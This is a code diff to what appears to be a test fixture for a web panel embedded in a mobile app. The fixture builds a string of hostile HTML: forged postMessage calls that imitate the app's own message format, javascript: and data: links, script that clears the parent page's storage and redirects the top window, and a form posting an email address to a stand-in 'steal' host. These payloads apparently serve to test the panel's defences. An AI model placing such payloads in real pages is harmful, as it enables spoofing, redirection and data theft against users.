@@ -44,12 +44,19 @@ const WRONG_TYPES = JSON.stringify({
   },
 });
 
+/** Marks the app's own panel messages; a page that knows it can forge the format exactly. */
+const PANEL_SOURCE = 'zeltvia-web-panel';
+/** What a script address in the page would post to the app if it were ever run. */
+export const SCRIPT_RAN_MESSAGE = 'script-executat';
+
 const FORGED_MESSAGES = [
+  `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 99999999 }), '*');`,
+  `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 1e308 }), '*');`,
+  `parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'navigation', url: 'javascript:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")' }), '*');`,
+  `parent.postMessage({ source: '${PANEL_SOURCE}', kind: 'height', height: 77777777 }, '*');`,
   "parent.postMessage(JSON.stringify({ type: 'height', height: 99999999 }), '*');",
-  "parent.postMessage(JSON.stringify({ height: 1e308 }), '*');",
   "parent.postMessage('99999999', '*');",
-  "parent.postMessage(JSON.stringify({ type: 'navigation', url: 'javascript:alert(document.domain)' }), '*');",
-  "parent.postMessage({ type: 'navigation', url: 'javascript:alert(1)' }, '*');",
+  `try { window.open('javascript:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")'); } catch (e) {}`,
   'window.ReactNativeWebView && window.ReactNativeWebView.postMessage(JSON.stringify({ height: -1 }));',
 ].join('\n');
 
@@ -58,13 +65,16 @@ const HOSTILE_HTML = [
   '<script>document.title = "script executat"; try { window.top.location = "https://elsewhere.invalid/"; } catch (e) {}</script>',
   '<script>try { localStorage.setItem("zeltvia", "robat"); parent.localStorage.clear(); } catch (e) {}</script>',
   `<script>${FORGED_MESSAGES}</script>`,
-  '<p><a href="javascript:alert(1)">Un enllaç javascript:</a></p>',
-  '<p><a href="JaVaScRiPt:alert(2)">Un enllaç javascript: amb majúscules</a></p>',
+  `<p><a href='javascript:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")'>Un enllaç javascript:</a></p>`,
+  `<p><a href='JaVaScRiPt:parent.postMessage("${SCRIPT_RAN_MESSAGE}", "*")'>Un enllaç javascript: amb majúscules</a></p>`,
   '<p><a href="blob:https://elsewhere.invalid/0b1c">Un enllaç blob:</a></p>',
   '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Un enllaç data:</a></p>',
   '<iframe src="https://elsewhere.invalid/frame" title="Un altre lloc"></iframe>',
   '<form action="https://elsewhere.invalid/steal" method="post"><input name="correu" value="oient@zeltvia.example"><button>Envia</button></form>',
-  '<img src="x" onerror="parent.postMessage(JSON.stringify({ height: 88888888 }), \'*\')" alt="">',
+  // Posted after the page has settled, so no true height follows it.
+  `<p><button type="button" onclick="parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 99999999 }), '*')">Fes-me alt</button></p>`,
+  '<p><a href="https://elsewhere.invalid/pagina">Un enllaç a un altre lloc</a></p>',
+  `<img src="x" onerror="parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 88888888 }), '*')" alt="">`,
   '<p>El text normal que sí que s’ha de veure.</p></div>',
 ].join('');
 
